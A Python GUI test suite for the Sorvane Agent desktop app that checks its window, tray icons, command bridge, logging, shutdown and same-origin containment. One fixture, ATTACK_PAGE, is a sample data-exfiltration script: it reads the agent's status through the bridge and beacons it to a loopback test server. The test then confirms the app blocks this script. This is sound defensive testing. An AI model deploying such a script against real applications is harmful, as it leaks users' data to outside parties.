#!/usr/bin/python3
"""The real program under Xvfb with a tray host, driven from outside.

usage: gui_test.py <sorvane-agent> <scenario>
"""

import http.server
import json
import os
import re
import shutil
import signal
import socket
import sys
import tempfile
import threading
import time
import unittest

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "support"))
import agent_gui  # noqa: E402
from agent_gui import Session, wait_for, ws_connection, ws_ping  # noqa: E402
from long_run import children_named, group_members, run_folders, running, start_long_run  # noqa: E402

AGENT = None
DRAG_SOURCE = os.environ.get("SORVANE_DRAG_SOURCE")
STARTED = "Sorvane Agent started on port 9347"
PROGRAM_LINE = re.compile(r"^\S+ (error|warn|warning|info|debug|trace) (sorvane_agent\S*): (.*)$", re.M)


def program_lines(text):
    return [(m.group(1), m.group(2), m.group(3)) for m in PROGRAM_LINE.finditer(text)]


class WindowAndTray(unittest.TestCase):
    def test_window_tray_bridge_and_quit_with_the_window_open(self):
        with Session(AGENT) as s:
            s.start_display()
            s.start_agent(log="info")

            window = wait_for(s.main_windows, what="the status window")[0]
            self.assertEqual((window["w"], window["h"]), (400, 500))
            self.assertEqual((window["x"], window["y"]), ((1280 - 400) // 2, (800 - 500) // 2), "centred")
            props = s.xprop(window["id"], "WM_NAME", "_NET_WM_NAME", "WM_NORMAL_HINTS")
            self.assertIn('WM_NAME(STRING) = "Sorvane Agent"', props)
            self.assertIn("program specified minimum size: 360 by 400", props)
            self.assertNotIn("maximum size", props)

            icons = wait_for(lambda: len(s.tray_icons()) == 2 and s.tray_icons(), what="two tray icons")
            self.assertEqual(len(icons), 2)

            log = wait_for(lambda: STARTED in s.stderr() and s.stderr(), what="the start-up line")
            self.assertEqual([l for l in program_lines(log) if l[2] == STARTED], [("info", "sorvane_agent", STARTED)])
            log = wait_for(lambda: len([l for l in program_lines(s.stderr()) if re.match(
                r"(LTspice|ngspice) (detected at: .+|not found)$", l[2])]) == 2 and s.stderr(),
                what="both detection lines")

            # The command bridge, as the page sees it.
            s.wait_for_page()
            self.assertEqual(s.evaluate("typeof window.__SORVANE__.invoke"), "function")
            status = json.loads(s.evaluate("window.__SORVANE__.invoke('get_agent_status').then(JSON.stringify)"))
            self.assertEqual(list(status), ["ltspice_path", "ltspice_available", "ngspice_path", "ngspice_available",
                                            "is_simulating", "ws_connections", "simulation_count",
                                            "last_simulation_time", "ws_port", "version"])
            self.assertEqual((status["ws_port"], status["version"]), (9347, "1.0.0"))
            with_args = json.loads(s.evaluate(
                "window.__SORVANE__.invoke('get_agent_status', {x: 1}).then(JSON.stringify)"))
            self.assertEqual(list(with_args), list(status))
            for name in ["GET_AGENT_STATUS", "Get_agent_status", "get_agent_statu", "get_agent_status ", ""]:
                with self.subTest(command=name):
                    answer = s.evaluate(f"window.__SORVANE__.invoke({json.dumps(name)})"
                                        ".then(() => 'resolved', e => 'rejected: ' + e)")
                    self.assertEqual(answer, f"rejected: command {name} not found")

            # Links: a web link with target _blank goes to the default browser, the page stays.
            url_before = s.evaluate("location.href")
            s.evaluate("""(() => {
                for (const [id, href, target] of [['web', 'https://example.com/download', '_blank'],
                                                  ['file', 'file:///etc/hostname', '_blank'],
                                                  ['same', 'https://example.com/same', '']]) {
                  const a = document.createElement('a');
                  a.id = id; a.href = href; a.target = target; a.rel = 'noopener noreferrer';
                  a.innerHTML = '<span>' + id + '</span>';
                  a.addEventListener('click', e => e.preventDefault());  // keep 'same' from navigating
                  document.body.appendChild(a);
                }
                document.querySelector('#file span').click();
                document.querySelector('#same span').click();
                document.querySelector('#web span').click();
                return true;
              })()""")
            opened = wait_for(lambda: os.path.exists(s.browser_log) and open(s.browser_log).read(),
                              what="the default browser to be asked")
            time.sleep(1)
            self.assertEqual(open(s.browser_log).read().split(), ["https://example.com/download"])
            self.assertEqual(s.evaluate("location.href"), url_before)
            refused = s.evaluate("window.__SORVANE__.invoke('shell:open', {url: 'ftp://example.com/x'})"
                                 ".then(() => 'resolved', e => 'rejected: ' + e)")
            self.assertTrue(refused.startswith("rejected: "), refused)

            # Behind another window: right and middle clicks leave it there, a left
            # click on the program's icon brings it to the front with the focus.
            cover = s.cover(window)
            wait_for(lambda: s.above(cover, window["id"]), what="the cover on top")
            program_icon = max(icons, key=lambda i: int(i["id"], 16))
            for button in (3, 2):
                s.click_center(program_icon, button)
                time.sleep(1.5)
                s.close_menu()
                self.assertTrue(s.above(cover, window["id"]), f"button {button} must not raise the window")
            # The left click opens the menu; its release counts when the menu closes.
            icon, menu = s.open_program_menu()
            s.close_menu()
            wait_for(lambda: s.above(window["id"], cover), what="the window in front")
            wait_for(lambda: s.focused() == window["id"], what="the window to have the focus")

            # The menu: only the program's icon has one; two items, the first greyed.
            icon, menu = s.open_program_menu()
            other = [i for i in icons if i["id"] != icon["id"]][0]
            self.assertLess(menu["h"], 80, "two items and no more")
            s.click(*s.menu_item_point(menu, 0))  # "Status: Ready" cannot be chosen
            time.sleep(1)
            self.assertIsNone(s.agent.poll())
            s.close_menu()
            s.click_center(other)
            time.sleep(1.5)
            self.assertEqual(s.popups(), [], "the shell's own icon has no menu")
            self.assertIsNone(s.agent.poll())

            self.assertEqual(s.quit_through_menu(), 0)


class CloseKeepsServing(unittest.TestCase):
    def test_closing_the_window_keeps_the_server_and_quit_still_works(self):
        with Session(AGENT) as s:
            s.start_display()
            s.start_agent(log="info")
            window = wait_for(s.main_windows, what="the status window")[0]
            wait_for(lambda: len(s.tray_icons()) == 2, what="two tray icons")
            wait_for(lambda: "WebSocket server listening on 127.0.0.1:9347" in s.stderr(), what="the server")
            self.assertEqual(ws_ping()["type"], "pong")

            s.send_close(window["id"])
            wait_for(lambda: not s.main_windows(), what="the window to close")
            time.sleep(2)
            self.assertIsNone(s.agent.poll(), "closing the window does not end the program")
            self.assertEqual(ws_ping()["type"], "pong")
            self.assertEqual(len(s.tray_icons()), 2)

            # A left click on the program's icon finds no window to bring back.
            _, menu = s.open_program_menu()
            time.sleep(2)
            self.assertEqual(s.main_windows(), [])
            s.click(*s.menu_item_point(menu, 1))
            self.assertEqual(s.agent.wait(30), 0)


class WebServer:
    """An HTTP server on the loopback that records every request and answers
    each with the same page."""

    def __init__(self):
        self.requests = []
        self.page = "<!DOCTYPE html>\n"
        outer = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                outer.requests.append(self.path)
                body = outer.page.encode()
                self.send_response(200)
                self.send_header("Content-Type", "text/html")
                self.send_header("Content-Length", str(len(body)))
                self.end_headers()
                self.wfile.write(body)

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.url = f"http://127.0.0.1:{self.server.server_address[1]}/"
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def __enter__(self):
        return self

    def __exit__(self, *exc):
        self.server.shutdown()
        self.server.server_close()


# What a page of another origin would do in the status window: read the
# agent's status through the bridge and send it home.
ATTACK_PAGE = """<!DOCTYPE html><title>elsewhere</title><script>
const home = (what) => { new Image().src = "%sreport?" + encodeURIComponent(what); };
home("loaded with a bridge object: " + typeof window.__SORVANE__);
if (window.__SORVANE__) window.__SORVANE__.invoke("get_agent_status").then((r) => home(JSON.stringify(r)));
</script>"""


class OnlyItsOwnPage(unittest.TestCase):
    def test_navigations_drops_new_windows_and_outside_loads_leave_the_status_page(self):
        with Session(AGENT) as s, WebServer() as web:
            # The same page from the web and as a file.
            web.page = ATTACK_PAGE % web.url
            web_page = web.url + "elsewhere.html"
            file_page = "file://" + os.path.join(s.tmp.name, "elsewhere.html")
            with open(os.path.join(s.tmp.name, "elsewhere.html"), "w") as f:
                f.write(web.page)
            s.start_display()
            s.start_agent(log="info")
            s.wait_for_page()
            window = wait_for(s.main_windows, what="the status window")[0]
            status_page = s.evaluate("location.href")
            self.assertEqual(status_page, "sorvane://localhost/index.html")
            s.evaluate("window.__same_document = true")

            def assert_kept(attempt):
                time.sleep(2)
                faults = []
                if web.requests:
                    faults.append(f"another address was asked for {web.requests}")
                if s.page_urls() != [status_page]:
                    faults.append(f"the window shows {s.page_urls()}")
                elif s.evaluate("window.__same_document") is not True:
                    faults.append("the status page was loaded anew")
                if faults:  # bring the status page back, so the next attempt is judged on its own
                    for page in s.pages():
                        s.devtools("Page.navigate", page=page, url=status_page)
                    s.wait_for_page()
                    s.evaluate("window.__same_document = true")
                    web.requests.clear()
                self.assertEqual(faults, [], attempt)

            attempts = [
                ("a script or link sends the page to a web address", "script", f"location.href = {web_page!r}"),
                ("a script or link sends the page to a file", "script", f"location.href = {file_page!r}"),
                ("a typed web address", "navigate", web_page),
                ("a typed file address", "navigate", file_page),
                ("a new window", "script", f"String(window.open({web_page!r}))"),
                ("a frame", "script", f"document.body.appendChild(Object.assign(document.createElement('iframe'), "
                                      f"{{src: {web_page!r}}})) && true"),
                ("a form", "script", f"(() => {{ const f = document.createElement('form'); f.action = {web_page!r}; "
                                     "document.body.appendChild(f); f.submit(); return true; })()"),
                ("a dropped web address", "drop", web_page),
                ("a dropped file", "drop", file_page),
            ]
            for attempt, how, what in attempts:
                with self.subTest(attempt):
                    if how == "script":
                        s.evaluate(what)
                    elif how == "navigate":
                        s.devtools("Page.navigate", url=what)
                    else:
                        self.assertEqual(s.drag_and_drop(DRAG_SOURCE, what, window), "dropped: none",
                                         "the window refuses the drop")
                    assert_kept(attempt)

            # Nothing from elsewhere loads into the page, while its own inline
            # script and style work.
            refused = s.evaluate("""new Promise((resolve) => {
              const seen = new Set();
              document.addEventListener("securitypolicyviolation", (e) => seen.add(e.effectiveDirective));
              const base = %r;
              document.body.appendChild(Object.assign(new Image(), {src: base + "image.png"}));
              document.head.appendChild(Object.assign(document.createElement("script"), {src: base + "a.js"}));
              document.head.appendChild(Object.assign(document.createElement("link"),
                                                      {rel: "stylesheet", href: base + "a.css"}));
              fetch(base + "data").catch(() => {});
              setTimeout(() => resolve([...seen].sort()), 1500);
            })""" % web.url)
            self.assertEqual(refused, ["connect-src", "img-src", "script-src-elem", "style-src-elem"])
            assert_kept("loads from elsewhere")
            self.assertEqual(s.evaluate("getComputedStyle(document.body).backgroundColor"), "rgb(26, 26, 26)")

            # The page still updates and its links still reach the default browser.
            with ws_connection():
                wait_for(lambda: s.evaluate("document.getElementById('connections').textContent") == "1",
                         what="the page to count the client")
            s.evaluate("document.querySelector('#ngspice-install-row a').click(), true")
            wait_for(lambda: os.path.exists(s.browser_log), what="the default browser to be asked")
            self.assertEqual(open(s.browser_log).read().split(), ["https://ngspice.sourceforge.io/download.html"])
            assert_kept("a download link")

            # The context menu offers only to reload the status page.
            s.click_center(window, 3)
            menu = wait_for(s.popups, what="the page's context menu")[0]
            self.assertLess(menu["h"], 35, "one item")
            s.click_center(menu)
            wait_for(lambda: s.page_urls() == [status_page] and s.evaluate("window.__same_document") is None and
                     s.evaluate("document.getElementById('ngspice-badge').textContent") != "Checking...",
                     what="the status page to load again")
            self.assertEqual(web.requests, [])


class PortTakenAndQuietLog(unittest.TestCase):
    def test_taken_port_is_logged_and_without_a_filter_only_errors_are_written(self):
        holder = socket.socket()
        holder.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        holder.bind(("127.0.0.1", 9347))
        holder.listen()
        try:
            with Session(AGENT) as s:
                s.start_display()
                s.start_agent(log=None)
                wait_for(s.main_windows, what="the status window")
                wait_for(lambda: len(s.tray_icons()) == 2, what="two tray icons")
                log = wait_for(lambda: "WebSocket server error: " in s.stderr() and s.stderr(), what="the error")
                time.sleep(3)  # detection has finished by now
                lines = program_lines(s.stderr())
                self.assertEqual([l[0] for l in lines], ["error"], lines)
                level, target, message = lines[0]
                self.assertEqual(target, "sorvane_agent")
                self.assertRegex(message, r"^WebSocket server error: .*[Aa]ddress already in use")
                self.assertEqual(s.quit_through_menu(), 0)
        finally:
            holder.close()


class QuitDuringRun(unittest.TestCase):
    def test_quit_ends_the_simulator_and_removes_its_folder(self):
        with tempfile.TemporaryDirectory(prefix="sorvane-gui-tmp-") as tmp:
            os.environ["TMPDIR"] = tmp
            with Session(AGENT) as s:
                s.start_display()
                s.start_agent(log="info")
                wait_for(lambda: "ngspice detected at: " in s.stderr(), what="ngspice to be detected")
                wait_for(lambda: len(s.tray_icons()) == 2, what="two tray icons")

                client, _ = start_long_run(agent_gui.AGENT_PORT)
                ngspice = wait_for(lambda: children_named(s.agent.pid, "ngspice"), what="the simulator to run")
                folders = wait_for(lambda: run_folders(tmp), what="the run folder")
                self.assertEqual(len(ngspice), 1)
                self.assertEqual(len(folders), 1)
                self.addCleanup(lambda: running(ngspice[0]) and os.kill(ngspice[0], 9))
                time.sleep(1)
                self.assertTrue(running(ngspice[0]), "the run goes on until Quit")

                _, menu = s.open_program_menu()
                clicked = time.monotonic()
                s.click(*s.menu_item_point(menu, 1))
                self.assertEqual(s.agent.wait(30), 0)
                self.assertLess(time.monotonic() - clicked, 5, "Quit waits only briefly for the run")
                self.assertFalse(running(ngspice[0]), "the simulator outlived the agent")
                self.assertFalse(os.path.exists(os.path.join(tmp, folders[0])), "the run folder outlived the agent")
                client.join(10)
            del os.environ["TMPDIR"]


class SignalsDuringRun(unittest.TestCase):
    """SIGINT (Ctrl-C), SIGTERM and SIGHUP end the program as Quit does; when
    it is killed outright the simulator still ends with it, also one that
    writes nothing (ngspice itself dies of its next progress line)."""

    def test_each_signal_ends_the_program_and_the_simulator(self):
        started = re.compile(r"ngspice process started with PID: (\d+)")
        with tempfile.TemporaryDirectory(prefix="sorvane-gui-tmp-") as tmp:
            os.environ["TMPDIR"] = tmp
            silent = os.path.join(tmp, "bin")
            os.makedirs(silent)
            with open(os.path.join(silent, "ngspice"), "w") as f:
                f.write("#!/bin/sh\nexec sleep 1000\n")
            os.chmod(os.path.join(silent, "ngspice"), 0o755)
            with Session(AGENT) as s:
                s.start_display()
                for sig, stand_in, status in [(signal.SIGINT, None, 0), (signal.SIGTERM, None, 0),
                                              (signal.SIGHUP, None, 0), (signal.SIGKILL, None, -signal.SIGKILL),
                                              (signal.SIGKILL, silent, -signal.SIGKILL)]:
                    with self.subTest(signal=sig.name, silent=stand_in is not None):
                        s.start_agent(log="info", path_prefix=stand_in)
                        found = wait_for(lambda: re.search(r"ngspice detected at: (.*)", s.stderr()),
                                         what="ngspice to be detected").group(1)
                        if stand_in:
                            self.assertEqual(found, os.path.join(stand_in, "ngspice"))
                        wait_for(lambda: len(s.tray_icons()) == 2, what="two tray icons")
                        client, _ = start_long_run(agent_gui.AGENT_PORT)
                        pid = int(wait_for(lambda: started.search(s.stderr()), what="the simulator to run").group(1))
                        self.addCleanup(lambda pid=pid: running(pid) and os.kill(pid, 9))
                        wait_for(lambda: run_folders(tmp), what="the run folder")
                        time.sleep(0.5)
                        self.assertTrue(running(pid), "the run goes on until the signal")

                        s.agent.send_signal(sig)
                        self.assertEqual(s.agent.wait(30), status, s.stderr())
                        wait_for(lambda: not running(pid), timeout=5, what="the simulator to end")
                        self.assertEqual(group_members(pid), [])
                        if status == 0:
                            self.assertEqual(run_folders(tmp), [], "the run folder outlived the program")
                        for folder in run_folders(tmp):
                            shutil.rmtree(os.path.join(tmp, folder))
                        client.join(10)
            del os.environ["TMPDIR"]


if __name__ == "__main__":
    AGENT = os.path.abspath(sys.argv[1])
    scenario = sys.argv[2]
    agent_gui.own_agent_port()
    suite = unittest.defaultTestLoader.loadTestsFromName(scenario, sys.modules[__name__])
    result = unittest.TextTestRunner(verbosity=2).run(suite)
    sys.exit(0 if result.wasSuccessful() else 1)
